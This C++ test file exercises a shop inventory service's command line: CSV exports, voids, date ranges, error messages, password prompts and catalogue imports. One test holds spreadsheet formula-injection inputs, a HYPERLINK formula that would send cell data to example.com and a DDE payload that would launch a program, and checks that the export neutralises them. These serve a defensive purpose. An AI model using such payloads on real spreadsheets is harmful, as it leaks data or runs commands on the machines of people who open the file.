// The owner's commands, run as the real executable: exports read back by Python's csv module,
// voids, day bounds, and what a bad command line says.
#include "arguments.h"
#include "data_dir.h"
#include "password.h"
#include "sqlite_store.h"
#include "statement.h"
#include "temporary_directory.h"
#include "test_database.h"

#include <fcntl.h>
#include <stdlib.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <fstream>
#include <optional>
#include <sstream>

#include <gtest/gtest.h>

namespace {

// status stays -1 when the child did not exit normally, for example when a signal ended it.
struct Outcome {
    int status = -1;
    std::string out, err;
};

// Reads the whole file in binary, so CR LF and a byte order mark come back unchanged. A missing
// file gives an empty string.
std::string contentsOf(const std::string& path) {
    std::ifstream file(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(file), {});
}

// Each test gets its own temporary data directory, holding a database with shops 100001 and
// 200002. TearDown removes the directory.
class CommandLineTest : public ::testing::Test {
protected:
    // Members are initialized in declaration order, so data exists before outPath and errPath are
    // built from its path.
    const DataDir data{makeTemporaryDirectory()};
    const std::string outPath = data.path + "/out.csv";
    const std::string errPath = data.path + "/err.txt";

    void SetUp() override {
        // The data directory is created first, and then the store opened on its database adds both
        // shops. The store closes at the end of SetUp, before any command runs.
        data.create();
        SqliteStore store(data.databasePath());
        store.addShop("100001", hashPassword("secret"));
        store.addShop("200002", hashPassword("other"));
    }
    void TearDown() override { std::filesystem::remove_all(data.path); }

    // Runs PROGRAM with ARGUMENTS in the time zone UTC+8 (POSIX writes it as XST-8), its
    // standard output into outPath. With `typed`, its standard input is a terminal on which
    // that is typed.
    Outcome runProgram(const std::string& program, const std::vector<std::string>& arguments,
                       const std::optional<std::string>& typed = std::nullopt) {
        // On the typed path a pseudo-terminal is opened. grantpt and unlockpt must succeed before
        // the terminal's other end can be opened through ptsname. O_NOCTTY keeps it from becoming
        // the test process's controlling terminal.
        const int terminal = typed ? ::posix_openpt(O_RDWR | O_NOCTTY) : -1;
        if (typed) {
            EXPECT_EQ(::grantpt(terminal), 0);
            EXPECT_EQ(::unlockpt(terminal), 0);
        }
        // The terminal end is opened before fork, so the child inherits it as the descriptor it
        // makes its standard input.
        const int keyboard = typed ? ::open(::ptsname(terminal), O_RDWR | O_NOCTTY) : -1;
        const pid_t child = ::fork();
        // In the child, standard output and standard error go to files truncated on every run. So
        // outPath and errPath hold only this run's output.
        if (child == 0) {
            if (typed)
                ::dup2(keyboard, STDIN_FILENO);
            ::setenv("TZ", "XST-8", 1);
            ::dup2(::open(outPath.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDOUT_FILENO);
            ::dup2(::open(errPath.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDERR_FILENO);
            // argv starts with the program path and ends with a null pointer, as execv needs. The
            // const_cast only fits execv's signature, and the strings outlive the call.
            std::vector<char*> argv{const_cast<char*>(program.c_str())};
            for (const std::string& argument : arguments)
                argv.push_back(const_cast<char*>(argument.c_str()));
            argv.push_back(nullptr);
            ::execv(program.c_str(), argv.data());
            ::_exit(127);
        }
        // The typed text is written after fork and before waitpid. A child waiting for a password
        // would otherwise block for ever. The parent closes its copy of the terminal end so only
        // the child holds it.
        if (typed) {
            EXPECT_EQ(::write(terminal, typed->data(), typed->size()),
                      static_cast<ssize_t>(typed->size()));
            ::close(keyboard);
        }
        int status = 0;
        ::waitpid(child, &status, 0);
        // The pseudo-terminal itself is closed only after the child has exited.
        if (typed)
            ::close(terminal);
        return {WIFEXITED(status) ? WEXITSTATUS(status) : -1, contentsOf(outPath),
                contentsOf(errPath)};
    }
    // Appends --data with the fixture's directory, so every command works on the test's own
    // database. The arguments are taken by value, so the caller's vector is left unchanged.
    Outcome service(std::vector<std::string> arguments,
                    const std::optional<std::string>& typed = std::nullopt) {
        arguments.insert(arguments.end(), {"--data", data.path});
        return runProgram(SHOP_SERVICE_EXECUTABLE, arguments, typed);
    }

    // The rows of outPath as Python's csv module reads them.
    std::vector<std::vector<std::string>> csvRows() {
        // utf-8-sig drops a leading byte order mark, and strict=True makes malformed quoting an
        // error. Rows are joined with the 0x1e and 0x1f separator characters, which the exported
        // texts do not contain, so commas, quotes and CR LF inside fields come back intact.
        const std::string script = R"(
import csv, sys
with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:
    rows = list(csv.reader(f, strict=True))
sys.stdout.write(''.join('\x1f'.join(row) + '\x1e' for row in rows))
)";
        // outPath is copied first because runProgram truncates outPath for Python's own standard
        // output before the script can open it.
        const std::string csvPath = data.path + "/read.csv";
        std::filesystem::copy_file(outPath, csvPath,
                                   std::filesystem::copy_options::overwrite_existing);
        const Outcome python = runProgram("/usr/bin/python3", {"-c", script, csvPath});
        EXPECT_EQ(python.status, 0) << python.err;
        std::vector<std::vector<std::string>> rows;
        std::istringstream records(python.out);
        // The 0x1e after each row ends a record, so the last separator adds no empty row.
        for (std::string record; std::getline(records, record, '\x1e');) {
            rows.emplace_back();
            std::istringstream fields(record);
            for (std::string field; std::getline(fields, field, '\x1f');)
                rows.back().push_back(field);
        }
        return rows;
    }

    // Runs an export, requires exit status 0, and returns its output as Python's csv module parsed
    // it.
    std::vector<std::vector<std::string>> exported(std::vector<std::string> arguments) {
        const Outcome run = service(arguments);
        EXPECT_EQ(run.status, 0) << run.err;
        return csvRows();
    }

    // Row 0, the header, is skipped. at() throws if a row is shorter than the index.
    static std::vector<std::string> column(const std::vector<std::vector<std::string>>& rows,
                                           size_t index) {
        std::vector<std::string> values;
        for (size_t row = 1; row < rows.size(); ++row)
            values.push_back(rows[row].at(index));
        return values;
    }
};

TEST_F(CommandLineTest, EachStockInIsARowOfItsOwnAndTheLookupAnswersTheLast) {
    {
        SqliteStore store(data.databasePath());
        store.saveGoods("100001", {"6900000000017", "可乐", "A-1", "3.00", "2.80", "24", "330ml"});
        store.saveGoods("100001", {"6900000000017", "可乐", "A-2", "3.20", "3.00", "12", "330ml"});
        store.saveGoods("100001",
                        {"6900000000017", "可口可乐", "A-3", "3.50", "3.20", "3", "500ml"});
    }
    // Three saves of one barcode export as three rows, one per save. In the goods header, index 4
    // is goods_no, 7 is price2 and 8 is amount.
    const auto rows = exported({"export", "--shop", "100001", "goods"});
    ASSERT_EQ(rows.size(), 4u);
    EXPECT_EQ(rows[0],
              (std::vector<std::string>{"record", "received_at", "barcode", "name", "goods_no",
                                        "guige", "price", "price2", "amount"}));
    EXPECT_EQ(column(rows, 8), (std::vector<std::string>{"24", "12", "3"}));
    EXPECT_EQ(column(rows, 4), (std::vector<std::string>{"A-1", "A-2", "A-3"}));
    EXPECT_EQ(column(rows, 7), (std::vector<std::string>{"2.80", "3.00", "3.20"}));
    // The lookup answers the name and guige of the latest of the three saves.
    const auto found = SqliteStore(data.databasePath()).findGoods("6900000000017");
    ASSERT_TRUE(found);
    EXPECT_EQ(found->name, "可口可乐");
    EXPECT_EQ(found->guige, "500ml");
}

TEST_F(CommandLineTest, CsvReadsBackWithBomQuotingChineseAndLocalTime) {
    // The name holds a quote, a comma and CR LF, so the export must quote it and double its quote
    // for it to read back whole.
    const std::string awkward = "可口可乐 \"零度\", 1.5L\r\n第二行";
    {
        SqliteStore store(data.databasePath());
        store.saveGoods("100001", {"6900000000024", awkward, "", "4.50", "", "1", ""});
        store.appendCounts("100001", {{"6900000000024", "7", {}}, {"0000", "2", {}}});
    }
    const Outcome run = service({"export", "--shop", "100001", "goods"});
    ASSERT_EQ(run.status, 0) << run.err;
    // rfind with position 0 checks that the output begins with the byte order mark and then the
    // header.
    EXPECT_EQ(run.out.rfind("\xEF\xBB\xBFrecord,", 0), 0u);
    const auto goods = csvRows();
    ASSERT_EQ(goods.size(), 2u);
    EXPECT_EQ(goods[1][3], awkward);
    EXPECT_EQ(goods[1][0], "1");
    // Local time with its offset, here UTC+8: 2026-12-13 10:45:46+08:00.
    const std::string& received = goods[1][1];
    // A local time plus offset, "YYYY-MM-DD HH:MM:SS" (19 characters) plus "+08:00" (6), makes 25.
    // The substring from 19 is therefore the offset.
    ASSERT_EQ(received.size(), 25u) << received;
    EXPECT_EQ(received.substr(19), "+08:00");
    EXPECT_EQ(received[10], ' ');

    // Record numbers go on across kinds. The stock-in was record 1, so the two counts are records
    // 2 and 3. The count of barcode 0000, which has no goods or catalogue entry, gets an empty
    // name.
    const Outcome plain = service({"export", "--shop", "100001", "stocktake", "--no-bom"});
    EXPECT_EQ(plain.out.rfind("record,received_at,barcode,name,amount\r\n", 0), 0u);
    const auto counts = csvRows();
    ASSERT_EQ(counts.size(), 3u);
    // The time is compared with itself because its value depends on when the test ran.
    EXPECT_EQ(counts[1],
              (std::vector<std::string>{"2", counts[1][1], "6900000000024", awkward, "7"}));
    EXPECT_EQ(counts[2][3], "");
}

// Any client that knows a shop ID can send these texts; the owner opens the export in a
// spreadsheet, which must show them, not run them.
TEST_F(CommandLineTest, TextsThatASpreadsheetWouldRunAsFormulasAreExportedAsText) {
    struct Case {
        std::string sent, exported;
    };
    // A text starting with =, +, -, @ or a tab gets an apostrophe in front. A sign followed only
    // by a number, and a = that is not first, stay as they are.
    const Case cases[] = {
        {R"(=HYPERLINK("http://example.com/?"&B2,"可乐"))",
         R"('=HYPERLINK("http://example.com/?"&B2,"可乐"))"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"-3", "-3"},
        {"+2.50", "+2.50"},
        {"可乐 = 3", "可乐 = 3"},
    };
    {
        SqliteStore store(data.databasePath());
        // Each text is saved as both the name and the goods number, so both columns are checked
        // for the same rule.
        for (const Case& sent : cases)
            store.saveGoods("100001", {"6900000000048", sent.sent, sent.sent, "1", "1", "1", ""});
    }
    const auto rows = exported({"export", "--shop", "100001", "goods"});
    ASSERT_EQ(rows.size(), std::size(cases) + 1);
    for (size_t i = 0; i < std::size(cases); ++i) {
        EXPECT_EQ(rows[i + 1][3], cases[i].exported) << "name " << cases[i].sent;
        EXPECT_EQ(rows[i + 1][4], cases[i].exported) << "goods number " << cases[i].sent;
    }
}

// The catalogue names both barcodes. Shop 100001's own goods overrides one of them, and another
// shop's goods for the other barcode is not used.
TEST_F(CommandLineTest, ACountTakesItsNameFromTheShopsGoodsElseTheCatalogue) {
    std::ofstream(data.path + "/catalog.csv") << "6900000000031,雪碧,330ml,3\n"
                                                 "6900000000048,芬达,330ml,3\n";
    // The import runs before the block opens the store, so the catalogue is already in the
    // database the block writes to.
    ASSERT_EQ(service({"import-catalog", data.path + "/catalog.csv"}).status, 0);
    {
        SqliteStore store(data.databasePath());
        store.saveGoods("100001", {"6900000000048", "芬达橙味", "", "3", "", "1", ""});
        store.saveGoods("200002", {"6900000000031", "别家的名字", "", "3", "", "1", ""});
        store.appendCounts("100001", {{"6900000000031", "1", {}}, {"6900000000048", "2", {}}});
    }
    const auto rows = exported({"export", "--shop", "100001", "stocktake"});
    EXPECT_EQ(column(rows, 3), (std::vector<std::string>{"雪碧", "芬达橙味"}));
}

TEST_F(CommandLineTest, AVoidRowIsLeftOutUnlessAskedFor) {
    {
        SqliteStore store(data.databasePath());
        store.saveGoods("100001", {"6900000000055", "茶", "", "5.00", "", "6", ""});
        store.saveGoods("100001", {"6900000000055", "茶叶 typo", "", "50.00", "", "6", ""});
    }
    // Record 2 is the mistaken second save. The bare export keeps only record 1.
    const Outcome voided =
        service({"void", "--shop", "100001", "--record", "2", "--reason", "typo"});
    EXPECT_EQ(voided.status, 0) << voided.err;
    EXPECT_EQ(column(exported({"export", "--shop", "100001"}), 0), (std::vector<std::string>{"1"}));
    // --with-void adds void_reason as the last column. An unvoided row has it empty, and the
    // column before it holds a local time with its offset.
    const auto all = exported({"export", "--shop", "100001", "--with-void"});
    ASSERT_EQ(all.size(), 3u);
    EXPECT_EQ(all[0].back(), "void_reason");
    EXPECT_EQ(all[1].back(), "");
    EXPECT_EQ(all[2].back(), "typo");
    EXPECT_EQ(all[2][all[2].size() - 2].substr(19), "+08:00");
    // The mistaken row leaves the lookup too.
    EXPECT_EQ(SqliteStore(data.databasePath()).findGoods("6900000000055")->name, "茶");
}

TEST_F(CommandLineTest, SinceAndUntilAreLocalDays) {
    // Rows are inserted straight into the journal with UTC times. Each time doubles as the barcode
    // so the export shows which rows a range kept. 15:30Z is 23:30 on 1 March at UTC+8, and 16:30Z
    // is 00:30 on 2 March. So a range of 2 March alone keeps only the later row, and one of 1
    // March only the earlier row.
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(data.databasePath().c_str(), &db), SQLITE_OK);
    for (const char* time : {"2026-03-01T15:30:00.000Z", "2026-03-01T16:30:00.000Z"})
        Statement(db, "INSERT INTO journal (kind, shop_id, barcode, received_at) "
                      "VALUES ('count', '100001', ?, ?)")
            .bind(std::string(time))
            .bind(std::string(time))
            .step();
    sqlite3_close(db);
    const std::pair<std::vector<std::string>, std::vector<std::string>> cases[] = {
        {{"--since", "2026-03-02", "--until", "2026-03-02"}, {"2026-03-01T16:30:00.000Z"}},
        {{"--since", "2026-03-01", "--until", "2026-03-01"}, {"2026-03-01T15:30:00.000Z"}},
        {{"--since", "2026-02-28", "--until", "2026-03-02"},
         {"2026-03-01T15:30:00.000Z", "2026-03-01T16:30:00.000Z"}},
        {{"--until", "2026-02-28"}, {}},
    };
    for (const auto& [bounds, barcodes] : cases) {
        std::vector<std::string> arguments{"export", "--shop", "100001", "stocktake"};
        arguments.insert(arguments.end(), bounds.begin(), bounds.end());
        // Column 2 is the barcode, which here carries the inserted time. bounds[1] names the date
        // of the failing case.
        EXPECT_EQ(column(exported(arguments), 2), barcodes) << bounds[1];
    }
}

TEST_F(CommandLineTest, ABadCommandLineSaysWhatIsWrongInOneLine) {
    // Shop 200002 gets a record 1, so voiding record 1 for shop 100001 is refused as not its own.
    // Voiding it for 200002 works once and is refused the second time.
    SqliteStore(data.databasePath()).appendCounts("200002", {{"1", "1", {}}});
    // Status 2 marks a command line that is wrong in itself, and status 1 one that is well formed
    // but fails against the data or files. Either way the message is a single prefixed line on
    // standard error, with nothing on standard output.
    const std::tuple<std::vector<std::string>, int, std::string> cases[] = {
        {{"export"}, 2, "export needs --shop"},
        {{"export", "--shop"}, 2, "--shop needs a value"},
        {{"export", "--shop", "999999"}, 1, "unknown shop 999999"},
        {{"export", "--shop", "bogus", "goods"}, 1, "unknown shop bogus"},
        {{"export", "--shop", "100001", "prices"},
         2,
         "export writes goods or stocktake, not prices"},
        {{"export", "--shop", "100001", "goods", "extra"}, 2, "export does not take extra"},
        {{"export", "--shop", "100001", "--bogus"}, 2, "unknown option --bogus"},
        {{"export", "--shop", "100001", "--since", "yesterday"},
         2,
         "--since needs a date YYYY-MM-DD, not yesterday"},
        {{"export", "--shop", "100001", "--until", "2026-02-30"},
         2,
         "--until needs a date YYYY-MM-DD, not 2026-02-30"},
        {{"list-shops", "--shop", "100001"}, 2, "list-shops does not take --shop"},
        {{"void", "--shop", "100001"}, 2, "void needs --record"},
        {{"void", "--shop", "100001", "--record", "x"}, 2, "--record needs a record number, not x"},
        {{"void", "--shop", "100001", "--record", "1"}, 1, "shop 100001 has no record 1"},
        {{"void", "--shop", "999999", "--record", "1"}, 1, "unknown shop 999999"},
        {{"add-shop"}, 2, "add-shop needs ID"},
        {{"import-catalog", "/nonexistent.csv"}, 1, "cannot read /nonexistent.csv"},
        {{"import-catalog", data.path}, 1, "cannot read " + data.path + ": it is a folder"},
        {{"frobnicate"}, 2, "unknown command frobnicate"},
        {{"serve", "--listen", "127.0.0.1:https"},
         2,
         "--listen needs HOST:PORT, not 127.0.0.1:https"},
        {{"serve", "--listen", "8443"}, 2, "--listen needs HOST:PORT, not 8443"},
    };
    for (const auto& [arguments, status, message] : cases) {
        const Outcome run = service(arguments);
        EXPECT_EQ(run.status, status) << arguments[0] << " " << message;
        EXPECT_EQ(run.err, "pelmora-shop-service: " + message + "\n");
        EXPECT_EQ(run.out, "");
    }
    ASSERT_EQ(service({"void", "--shop", "200002", "--record", "1"}).status, 0);
    EXPECT_EQ(service({"void", "--shop", "200002", "--record", "1"}).err,
              "pelmora-shop-service: record 1 is void already\n");
}

// On a terminal the password is asked twice; the answer says whether a shop was added or its
// password changed; only IDs that the tool's shop ID field takes are added.
TEST_F(CommandLineTest, AddShopSaysWhatItDidAndAsksTwiceOnATerminal) {
    // The prompts go to standard error before the outcome line. An ID that is refused never
    // reaches the prompts.
    const std::string asked = "password: \npassword again: \n";
    const struct {
        std::string shopId, typed;
        int status;
        std::string said;
    } cases[] = {
        {"300003", "new\nnew\n", 0, asked + "pelmora-shop-service: shop 300003 added\n"},
        {"100001", "changed\nchanged\n", 0,
         asked + "pelmora-shop-service: password of shop 100001 changed\n"},
        {"200002", "changed\nchangde\n", 1,
         asked + "pelmora-shop-service: the two passwords differ; nothing changed\n"},
        {"ab c", "x\nx\n", 2, "pelmora-shop-service: a shop ID is 1 to 6 digits, not ab c\n"},
        {"1234567", "x\nx\n", 2, "pelmora-shop-service: a shop ID is 1 to 6 digits, not 1234567\n"},
        {"-1", "x\nx\n", 2, "pelmora-shop-service: a shop ID is 1 to 6 digits, not -1\n"},
    };
    // Passing the typed text makes standard input a terminal, so the command asks twice.
    for (const auto& c : cases) {
        const Outcome run = service({"add-shop", c.shopId}, c.typed);
        EXPECT_EQ(run.status, c.status) << c.shopId;
        EXPECT_EQ(run.err, c.said);
    }
    // Shop 200002 keeps its first password because the two entries differed. Only 300003 was
    // added, so no refused ID appears among the shops.
    SqliteStore store(data.databasePath());
    EXPECT_TRUE(verifyPassword(store.passwordHash("300003").value_or(""), "new"));
    EXPECT_TRUE(verifyPassword(store.passwordHash("100001").value_or(""), "changed"));
    EXPECT_TRUE(verifyPassword(store.passwordHash("200002").value_or(""), "other"));
    EXPECT_EQ(store.shops(), (std::vector<std::string>{"100001", "200002", "300003"}));
}

// A mistyped --data is said to hold nothing, instead of answering "no shops" from a folder
// made on the spot.
TEST_F(CommandLineTest, ACommandThatReadsDataDoesNotMakeAFolderOfItsOwn) {
    const std::string typo = data.path + "/typo";
    // Every command in the list only reads data. Each must fail with status 1 and leave the
    // mistyped path uncreated.
    const std::vector<std::string> cases[] = {
        {"list-shops"},
        {"catalog"},
        {"export", "--shop", "100001"},
        {"void", "--shop", "100001", "--record", "1"},
    };
    for (std::vector<std::string> arguments : cases) {
        arguments.insert(arguments.end(), {"--data", typo});
        const Outcome run = runProgram(SHOP_SERVICE_EXECUTABLE, arguments);
        EXPECT_EQ(run.status, 1) << arguments[0];
        EXPECT_EQ(run.err, "pelmora-shop-service: no service data in " + typo + "\n");
        EXPECT_EQ(run.out, "");
        EXPECT_FALSE(std::filesystem::exists(typo)) << arguments[0];
    }
}

TEST_F(CommandLineTest, AReadCommandLeavesAnEmptyFileAsItIs) {
    // An existing empty file named through --database must be reported as holding no data and must
    // keep its zero size, so the read command did not write into it.
    const std::string empty = data.path + "/empty.db";
    std::ofstream{empty};
    const Outcome run =
        runProgram(SHOP_SERVICE_EXECUTABLE, {"list-shops", "--database", "sqlite:" + empty});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "pelmora-shop-service: no service data in " + empty + "\n");
    EXPECT_EQ(std::filesystem::file_size(empty), 0u);
}

TEST_F(CommandLineTest, ListsShopsAndSearchesTheCatalogue) {
    std::ofstream(data.path + "/catalog.csv") << "6900000000031,雪碧,330ml,3\n"
                                                 "6900000000048,\"芬达, 橙\",330ml,3\n";
    ASSERT_EQ(service({"import-catalog", data.path + "/catalog.csv"}).status, 0);
    // list-shops writes one ID per line. catalog writes the same form as export: a byte order
    // mark, CR LF, and the name with a comma quoted.
    EXPECT_EQ(service({"list-shops"}).out, "100001\n200002\n");
    EXPECT_EQ(service({"catalog", "--search", "芬达"}).out,
              "\xEF\xBB\xBF"
              "barcode,name,guige,price\r\n6900000000048,\"芬达, 橙\",330ml,3\r\n");
    // csvRows reads the last command's output, the search: the header plus one match. The
    // unfiltered catalog gives the header plus both entries.
    EXPECT_EQ(csvRows().size(), 2u);
    EXPECT_EQ(exported({"catalog"}).size(), 3u);
}

// As Excel and WPS save "CSV" on a Chinese Windows (GBK, CR LF, a Chinese header), and as they
// save "CSV UTF-8" (a byte order mark), into either store; `catalog` writes what export does.
TEST_F(CommandLineTest, ImportsSpreadsheetFilesIntoEitherStoreAndCatalogWritesLikeExport) {
    // Without PostgreSQL only the SQLite case runs, with a note on standard error instead of a
    // skip. The empty argument list selects the default database under --data.
    const auto postgres = makeTestDatabase("postgresql");
    std::vector<std::vector<std::string>> stores = {{}};
    if (postgres)
        stores.push_back({"--database", postgres->url()});
    else
        std::cerr << "PostgreSQL case skipped: " << kNoPostgres << "\n";
    const std::string gbk = data.path + "/gbk.csv", bom = data.path + "/bom.csv",
                      shrunk = data.path + "/shrunk.csv";
    // The files are written in binary so their CR LF and bytes reach the import unchanged.
    std::ofstream(gbk, std::ios::binary)
        << "\xCC\xF5\xC2\xEB,\xC3\xFB\xB3\xC6,\xB9\xE6\xB8\xF1,"
           "\xC1\xE3\xCA\xDB\xBC\xDB\r\n"                      // 条码,名称,规格,零售价
           "6900000000017,\xBF\xC9\xC0\xD6,\xC6\xBF,3.50\r\n"; // 可乐,瓶
    std::ofstream(bom, std::ios::binary) << "\xEF\xBB\xBF"
                                            "名称,条码,规格,零售价\r\n"
                                            "=1+2,6900000000024,330ml,3\r\n";
    std::ofstream(shrunk, std::ios::binary) << "barcode,name,guige,price\r\n"
                                               "6900000000031,雪碧,330ml,3\r\n"
                                               "6.90123E+12,芬达,330ml,3\r\n";
    // The lambda adds the store's --database arguments, if any, to each command.
    for (const auto& store : stores) {
        const auto run = [&](std::vector<std::string> arguments) {
            arguments.insert(arguments.end(), store.begin(), store.end());
            return service(arguments);
        };
        for (const std::string& file : {gbk, bom}) {
            const Outcome imported = run({"import-catalog", file});
            EXPECT_EQ(imported.status, 0) << imported.err;
            EXPECT_EQ(imported.err, "pelmora-shop-service: imported 1 catalogue lines\n");
        }
        const Outcome refused = run({"import-catalog", shrunk});
        EXPECT_EQ(refused.status, 1);
        EXPECT_EQ(refused.err, "pelmora-shop-service: " + shrunk +
                                   ": line 3: the barcode is a number in exponent form: the "
                                   "spreadsheet took the barcode for a number; format that "
                                   "column as text and save again; nothing imported\n");
        EXPECT_EQ(run({"catalog"}).out, "\xEF\xBB\xBF"
                                        "barcode,name,guige,price\r\n"
                                        "6900000000017,可乐,瓶,3.50\r\n"
                                        "6900000000024,'=1+2,330ml,3\r\n")
            << (store.empty() ? "SQLite" : "PostgreSQL");
        EXPECT_EQ(run({"catalog", "--no-bom", "--search", "可乐"}).out,
                  "barcode,name,guige,price\r\n6900000000017,可乐,瓶,3.50\r\n");
    }
}

} // namespace

// A shop's whole history goes from SQLite to PostgreSQL and back, and every export, listing
// and lookup reads the same from each.
TEST_F(CommandLineTest, CopyStoreMovesTheWholeHistoryAndRefusesATargetThatHoldsAnything) {
    // Store-wide numbering here: record 1 is 100001's save, 2 is 200002's save, 3 is the typo
    // save, and 4 and 5 are the counts. Records 3 and 4 are voided.
    const auto postgres = makeTestDatabase("postgresql");
    if (!postgres)
        GTEST_SKIP() << kNoPostgres;
    std::ofstream(data.path + "/catalog.csv") << "6900000000031,雪碧,330ml,3\n"
                                                 "6900000000048,\"芬达, 橙\",330ml,3\n";
    ASSERT_EQ(service({"import-catalog", data.path + "/catalog.csv"}).status, 0);
    {
        SqliteStore store(data.databasePath());
        store.saveGoods("100001", {"6900000000048", "芬达橙味", "F-1", "3", "2.5", "1", "罐"});
        store.saveGoods("200002", {"6900000000031", "别家的名字", "", "3", "", "1", ""});
        store.saveGoods("100001", {"6900000000048", "芬达 typo", "F-1", "30", "", "1", ""});
        store.appendCounts("100001", {{"6900000000031", "1", {}}, {"6900000000048", "2", {}}});
        ASSERT_EQ(store.voidRecord("100001", 3, "typo"), Store::VoidOutcome::Voided);
        ASSERT_EQ(store.voidRecord("100001", 4, "miscounted"), Store::VoidOutcome::Voided);
    }
    const std::string sqlite = sqliteUrl(data.databasePath());
    const std::string back = sqliteUrl(data.path + "/back.db");
    // The history goes from SQLite to PostgreSQL, then from PostgreSQL to a new SQLite file. Each
    // read is compared across all three stores.
    for (const auto& [from, to] : {std::pair{sqlite, postgres->url()}, {postgres->url(), back}}) {
        const Outcome copied = service({"copy-store", "--from", from, "--to", to});
        ASSERT_EQ(copied.status, 0) << copied.err;
    }
    const std::vector<std::vector<std::string>> reads = {
        {"export", "--shop", "100001", "--with-void"},
        {"export", "--shop", "100001", "stocktake", "--with-void"},
        {"export", "--shop", "200002"},
        {"catalog"},
        {"list-shops"},
    };
    for (const auto& read : reads) {
        const auto withDatabase = [&](const std::string& url) {
            auto arguments = read;
            arguments.insert(arguments.end(), {"--database", url});
            const Outcome run = service(arguments);
            EXPECT_EQ(run.status, 0) << run.err;
            return run.out;
        };
        const std::string original = withDatabase(sqlite);
        // At least two lines makes sure the compared output is not empty on every store alike.
        EXPECT_GE(std::count(original.begin(), original.end(), '\n'), 2) << read.front();
        EXPECT_EQ(withDatabase(postgres->url()), original) << read.front() << " " << read[1];
        EXPECT_EQ(withDatabase(back), original) << read.front() << " " << read[1];
    }
    const auto copy = openStore(postgres->url());
    // The lookup on the copy answers the catalogue's name for this barcode, comma included.
    EXPECT_EQ(copy->findGoods("6900000000048")->name, "芬达, 橙");
    // The next record is numbered after the copied ones.
    copy->saveGoods("100001", {"6900000000055", "茶", "", "5", "", "1", ""});
    EXPECT_EQ(copy->goodsOf("100001").back().barcode, "6900000000055");
    // After the five copied records, the next save must be numbered 6.
    long long last = 0;
    copy->eachRecord({"100001", Store::RecordKind::StockIn, {}, {}, true},
                     [&](const Store::Record& record) { last = record.number; });
    EXPECT_EQ(last, 6);

    // Copying into a store that already holds data fails with status 1, and the target's total
    // stays at 6 records.
    const Outcome refused = service({"copy-store", "--from", sqlite, "--to", postgres->url()});
    EXPECT_EQ(refused.status, 1);
    EXPECT_NE(refused.err.find("the target is not empty"), std::string::npos) << refused.err;
    EXPECT_EQ(copy->totals().records, 6);
}

TEST(ListenAddress, TakesHostAndPortWithIpv6InBrackets) {
    // An IPv6 host is written in brackets, which are not part of the parsed host. Ports 0 through
    // 65535 are accepted.
    const std::tuple<const char*, const char*, int> accepted[] = {
        {"127.0.0.1:8443", "127.0.0.1", 8443},
        {"[::1]:8443", "::1", 8443},
        {"[::]:0", "::", 0},
        {"localhost:65535", "localhost", 65535},
    };
    for (const auto& [text, host, port] : accepted) {
        const ListenAddress listen = parseListen(text);
        EXPECT_EQ(listen.host, host) << text;
        EXPECT_EQ(listen.port, port) << text;
    }
    // Refused: no port, an empty host or port, a port out of range or negative, unbalanced or
    // empty brackets, and trailing text after the port.
    for (const char* refused :
         {"127.0.0.1", ":8443", "127.0.0.1:", "127.0.0.1:65536", "127.0.0.1:-1", "[::1:8443",
          "::1]:8443", "[]:8443", "127.0.0.1:8443x"})
        EXPECT_THROW(parseListen(refused), UsageError) << refused;
}
